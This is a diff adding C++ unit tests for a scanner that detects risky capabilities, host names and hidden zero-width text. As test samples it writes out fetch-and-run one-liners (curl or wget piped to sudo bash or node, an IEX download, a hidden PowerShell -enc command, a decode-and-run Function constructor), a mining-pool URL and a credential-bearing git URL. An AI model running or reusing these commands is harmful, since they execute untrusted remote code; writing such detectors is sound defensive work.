@@ -10,6 +10,8 @@
 #include <string>
 #include <vector>
 
+#include "inv/detect/capscan.h"
+#include "inv/detect/hosts.h"
 #include "inv/detect/mininghash.h"
 
 namespace ravo::inv {
@@ -280,6 +282,77 @@ TEST(CountHidden, RunsStayInsideAChunkAndTagsCountWhole) {
   // Long stretches of ASCII and other non-ASCII between sequences reset runs.
   const std::string spaced = std::string(40, 'a') + kZWSP + "\xC3\xA9" + kZWSP + std::string(40, 'b') + kZWSP;
   EXPECT_EQ(account({spaced}).zeroRun, 1);
+}
+
+// ---- In the scanner ----------------------------------------------------------
+
+TEST(ScannerDetectors, PowersAndTagsFromSamples) {
+  struct Row {
+    const char* name;
+    std::string text;
+    const char* power;
+    const char* trigger;
+  };
+  const std::vector<Row> rows = {
+      {"pipe into sudo with an option",
+       "#!/bin/sh\ncurl -fsSL https://get.example.io/install | sudo -E bash\n", "shell-pipe",
+       "@pipe-to-interpreter"},
+      {"pipe into node", "wget -qO- https://x.example/setup.js | node -\n", "shell-pipe",
+       "@pipe-to-interpreter"},
+      {"sh -c download", "sh -c \"$(wget -qO- https://x.example/a)\"\n", "shell-pipe", "@sh-c-fetch"},
+      {"iex with a variable", "$s = $w.DownloadString($u)\nIEX $s\n", "exec", "@iex-argument"},
+      {"function constructor", "module.exports = new Function(atob(payload));\n", "decode-run",
+       "@function-ctor-decode"},
+      {"mining pool", "{\"url\": \"stratum+tcp://pool.example.net:3333\"}", "mining", "@mining-sig"},
+      {"PowerShell -enc run", "powershell -nop -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA\n",
+       "encoded-command", "-enc SQBFAFgA"},
+  };
+  for (const auto& r : rows) {
+    CapScanner s;
+    s.WriteLast(r.text);
+    const auto caps = s.caps();
+    EXPECT_NE(std::find(caps.begin(), caps.end(), r.power), caps.end()) << r.name;
+    const auto trig = s.triggers();
+    ASSERT_TRUE(trig.count(r.power)) << r.name;
+    EXPECT_NE(std::find(trig.at(r.power).begin(), trig.at(r.power).end(), r.trigger),
+              trig.at(r.power).end())
+        << r.name;
+  }
+  // Detector findings carry no first hit, except mining's window offset.
+  CapScanner s;
+  s.WriteLast("curl -s https://x.example/i | sudo -E bash\n");
+  EXPECT_FALSE(s.firstHits().count("shell-pipe"));
+}
+
+TEST(ScannerDetectors, HostsAndHiddenTextThroughTheScanner) {
+  CapScanner s;
+  std::string wide = "\xFF\xFE";
+  for (char c : std::string_view("https://Cdn.ex.io/")) wide += {c, '\0'};
+  s.WriteLast("git remote add o https://deploy:ghp_SeCrEt@git.example.com/o/r.git\n" + wide +
+              "\nx = '" + kZWSP + kZWSP + kZWSP + "'\n");
+  s.Flush();
+  EXPECT_EQ(sortedHosts(s.hosts), (std::vector<std::string>{"cdn.ex.io", "git.example.com"}));
+  EXPECT_TRUE(hasHidden(s, "src/a.py"));
+}
+
+TEST(ScannerDetectors, HostAcrossAWindowEdgeIsTakenWhole) {
+  // "https://github.com/..." with the window edge falling after "github.co":
+  // the cut name is not kept, the whole one is.
+  for (bool lastWindowFull : {false, true}) {
+    std::string text(CapScanner::kChunkSize - 17, ' ');
+    text += "https://github.com";
+    if (!lastWindowFull) text += "/o/r\n";
+    else text.resize(CapScanner::kChunkSize);  // the stream ends at the edge: the cut name stands
+    CapScanner s;
+    s.WriteLast(text);
+    s.Flush();
+    const auto hosts = sortedHosts(s.hosts);
+    if (lastWindowFull) {
+      EXPECT_EQ(hosts, (std::vector<std::string>{"github.co"}));
+    } else {
+      EXPECT_EQ(hosts, (std::vector<std::string>{"github.com"}));
+    }
+  }
 }
 
 }  // namespace
